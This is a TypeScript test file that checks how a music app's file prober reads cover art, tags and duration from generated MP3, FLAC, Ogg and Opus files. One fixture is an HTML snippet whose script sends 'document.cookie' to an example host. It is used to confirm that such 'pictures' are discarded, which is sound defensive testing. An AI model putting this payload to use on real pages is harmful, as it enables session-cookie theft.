/*
 * Runs probeFile over generated MP3, FLAC, Ogg and Opus files and checks the cover type, tags,
 * kind and duration of the record that comes back. The media element is replaced by a stub with a
 * fixed answer, so a duration of 1000 in a result can only have come through that fallback. The
 * first group needs just the mutagen tool, the second also ffmpeg and ffprobe, and each asks for
 * its tools before its cases run.
 */
import { beforeAll, describe, expect, it } from 'vitest'
import { probeFile } from './probe-file'
import { scanFixture } from '../../../../test-support/scan-fixtures'
import { requireTools, withMutagenPicture } from '../../../../test-support/media-tools'
import { asFile } from '../../../../test-support/media-fixtures'
import { makeVorbisFile } from '../../../../test-support/vorbis-files'
import { writeId3v23 } from '../../formats/id3'

const text = (s: string) => new TextEncoder().encode(s)
const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d, 0x49, 0x48, 0x44, 0x52])
const JPEG = new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 0, 0x10, 0x4a, 0x46, 0x49, 0x46, 0])
const HTML = text('<html><script>fetch("https://example.org/?" + document.cookie)</script></html>')

describe('the cover picture of a scanned file', () => {
  beforeAll(() => requireTools('python3-mutagen'))
  it.each<[string, string, Uint8Array, string | null]>([
    ['HTML that says it is HTML', 'text/html', HTML, null],
    ['HTML that says it is a JPEG', 'image/jpeg', HTML, null],
    ['an SVG, which can hold script', 'image/svg+xml', text('<svg xmlns="http://www.w3.org/2000/svg"><script>1</script></svg>'), null],
    ['a PNG that says it is HTML', 'text/html', PNG, 'image/png'],
    ['a JPEG that says it is a PNG', 'image/png', JPEG, 'image/jpeg'],
  ])('%s: stored as %s', async (_, claimed, data, type) => {
    const mp3 = withMutagenPicture(scanFixture('plain.mp3'), claimed, data)
    const probed = await probeFile({ file: asFile(mp3) as File, relPath: 'a.mp3' }, { mediaDuration: async () => 0 })
    // A dropped picture leaves art null, and the optional chain then yields undefined; the
    // fallback to null makes that comparable with the null in the table.
    expect(probed.art?.blob.type ?? null).toBe(type)
  })
})

describe('the tags of a scanned FLAC, Ogg or Opus file', () => {
  beforeAll(() => requireTools('ffmpeg', 'ffprobe', 'python3-mutagen'))
  const made = {
    metadata: { title: 'Ночной ветер', artist: 'Дворы', album: 'Окраины', album_artist: 'Дворы', track: '3/12', date: '2019', lyrics: 'Строка' },
    pictures: [{ type: 3, mime: 'image/png', data: PNG }],
  }

  it.each(['flac', 'vorbis', 'opus'] as const)('%s: the fields of the row and the cover', async (kind) => {
    const { bytes } = makeVorbisFile(kind, made)
    const probed = await probeFile({ file: asFile(bytes) as File, relPath: `Музыка/a.${kind}` }, { mediaDuration: async () => 1000 })
    expect(probed.tags).toMatchObject({ title: 'Ночной ветер', artist: 'Дворы', album: 'Окраины', albumArtist: 'Дворы', trackNo: 3, year: 2019, lyrics: 'Строка' })
    expect(probed.art?.blob.type).toBe('image/png')
    // probeBytes takes a length only from MP4 and MPEG headers, so these kinds leave it with 0 and
    // the stub's 1000 fills in.
    expect(probed.durationMs).toBe(1000)
  })

  it('a FLAC file behind an ID3 tag: its own comments win, the ID3 tag fills what they lack', async () => {
    const { bytes } = makeVorbisFile('flac', { metadata: { title: 'Из комментариев' } })
    // Written over zero bytes of audio, so the result is the tag alone and can be put in front of
    // the whole FLAC stream.
    const id3 = writeId3v23(new Uint8Array(0), { title: 'Из ID3', artist: 'Дворы' })
    const probed = await probeFile({ file: asFile(new Uint8Array([...id3, ...bytes])) as File, relPath: 'Музыка/a.flac' }, { mediaDuration: async () => 1000 })
    expect(probed.kind).toBe('flac')
    expect(probed.tags).toMatchObject({ title: 'Из комментариев', artist: 'Дворы' })
  })

  it('a comment block whose lengths lie leaves the file a track without those tags', async () => {
    const { bytes } = makeVorbisFile('flac', { metadata: { title: 'Пропадёт' } })
    const broken = bytes.slice()
    // the first block after STREAMINFO is the comment block: its vendor length now runs past the file
    const at = 4 + 4 + 34
    // at is 42: 4 marker bytes, a 4-byte block header and 34 bytes of STREAMINFO. Adding 4 skips
    // the comment block's own header. The length is little-endian, so these bytes read as
    // 2,147,483,632.
    broken.set([0xf0, 0xff, 0xff, 0x7f], at + 4)
    const probed = await probeFile({ file: asFile(broken) as File, relPath: 'Музыка/a.flac' }, { mediaDuration: async () => 1000 })
    expect(probed.tags.title).toBeUndefined()
    expect(probed.durationMs).toBe(1000)
  })
})
